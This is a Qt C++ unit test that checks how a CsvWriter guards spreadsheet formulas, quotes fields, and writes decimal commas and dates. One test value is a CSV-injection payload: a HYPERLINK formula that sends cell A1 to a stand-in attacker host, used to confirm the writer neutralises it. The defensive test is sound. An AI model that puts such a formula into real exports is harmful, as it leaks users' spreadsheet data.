/*
 * Checks the exact bytes CsvWriter produces for a single field. Each row names in "how" the add
 * method to call; the test adds the value that way, ends the row, and fieldOf strips the file's
 * frame before the comparison. The rows cover the guard against formulas, quoting, decimal commas
 * and dates.
 */
#include "fleet/output/csv.h"

#include <QTest>

using namespace Qt::StringLiterals;

namespace
{

// The one field of a one-row file, as its bytes lie between the byte-order mark and the row end.
QByteArray fieldOf(const fleet::CsvWriter &csv)
{
    QByteArray bytes = csv.bytes();
    // A wrong frame comes back as a marked text, so the failed comparison shows the bytes.
    if (!bytes.startsWith("\xEF\xBB\xBF") || !bytes.endsWith("\r\n"))
        return "<malformed: " + bytes + '>';
    // The mark takes 3 bytes and the row end 2, hence 5 less; an empty field leaves exactly those
    // 5 and gives an empty result.
    return bytes.mid(3, bytes.size() - 5);
}

} // namespace

class TestCsv : public QObject
{
    Q_OBJECT
private slots:
    // A text cell a spreadsheet would run as a formula is written as plain text (a leading
    // apostrophe); numbers written as numbers, dates and other texts stay as they are.
    void formulaTextIsGuarded_data()
    {
        QTest::addColumn<QString>("how");
        QTest::addColumn<QVariant>("value");
        QTest::addColumn<QByteArray>("expected");
        const QString hyperlink = u"=HYPERLINK(\"http://zly.example/?\"&A1;\"Faktura\")"_s;
        // The apostrophe goes inside the quotes. The field is quoted for its semicolons and
        // quotes, and the inner quotes are doubled.
        QTest::newRow("text =, as text") << u"text"_s << QVariant(hyperlink)
                                         << QByteArray("\"'=HYPERLINK(\"\"http://zly.example/?\"\"&A1;\"\"Faktura\"\")\"");
        QTest::newRow("text =, as UTF-8") << u"utf8"_s << QVariant(u"=1+1"_s) << QByteArray("'=1+1");
        QTest::newRow("text =, as a value") << u"value"_s << QVariant(u"=1+1"_s) << QByteArray("'=1+1");
        QTest::newRow("text =, as text or date") << u"textOrDate"_s << QVariant(u"=1+1"_s) << QByteArray("'=1+1");
        // The first character alone decides, so a phone number is guarded too.
        QTest::newRow("text +") << u"text"_s << QVariant(u"+48 600 100 200"_s) << QByteArray("'+48 600 100 200");
        QTest::newRow("text -") << u"value"_s << QVariant(u"-2+3"_s) << QByteArray("'-2+3");
        QTest::newRow("text @") << u"utf8"_s << QVariant(u"@SUM(A1:A9)"_s) << QByteArray("'@SUM(A1:A9)");
        QTest::newRow("text tab") << u"text"_s << QVariant(u"\t=1"_s) << QByteArray("'\t=1");
        // A carriage return also forces quotes; the tab above does not.
        QTest::newRow("text carriage return") << u"text"_s << QVariant(u"\r=1"_s) << QByteArray("\"'\r=1\"");
        QTest::newRow("text with = inside") << u"text"_s << QVariant(u"a=b"_s) << QByteArray("a=b");
        QTest::newRow("plain text") << u"value"_s << QVariant(u"Łódź; Opel"_s) << QByteArray("\"Łódź; Opel\"");
        QTest::newRow("empty text") << u"utf8"_s << QVariant(QString()) << QByteArray();
        // The type matters, not the sign: a minus from a number stays bare, while the text -2+3
        // above is guarded.
        QTest::newRow("negative whole number") << u"integer"_s << QVariant(-7) << QByteArray("-7");
        QTest::newRow("negative real number") << u"real"_s << QVariant(-1.5) << QByteArray("-1,5");
        QTest::newRow("negative number as a value") << u"value"_s << QVariant(-2.25) << QByteArray("-2,25");
        QTest::newRow("negative integer as a value") << u"value"_s << QVariant(qlonglong(-300))
                                                     << QByteArray("-300");
        QTest::newRow("date text") << u"textOrDate"_s << QVariant(u"2024-02-29"_s) << QByteArray("29.02.2024");
    }
    void formulaTextIsGuarded()
    {
        QFETCH(QString, how);
        QFETCH(QVariant, value);
        QFETCH(QByteArray, expected);
        fleet::CsvWriter csv;
        // Kept in a variable because the view below points into its bytes and must not outlive
        // them.
        const QByteArray utf8 = value.toString().toUtf8();
        const std::string_view bytes(utf8.constData(), std::size_t(utf8.size()));
        // Names not listed fall through to addValue, so a new way of adding needs its own branch.
        if (how == u"text"_s)
            csv.addText(value.toString());
        else if (how == u"utf8"_s)
            csv.addUtf8(bytes);
        else if (how == u"textOrDate"_s)
            csv.addTextOrDate(bytes);
        else if (how == u"integer"_s)
            csv.addInteger(value.toLongLong());
        else if (how == u"real"_s)
            csv.addReal(value.toDouble());
        else
            csv.addValue(value);
        // Writes the CR LF that fieldOf requires.
        csv.endRow();
        QCOMPARE(fieldOf(csv), expected);
    }
};

QTEST_GUILESS_MAIN(TestCsv)
#include "tst_csv.moc"
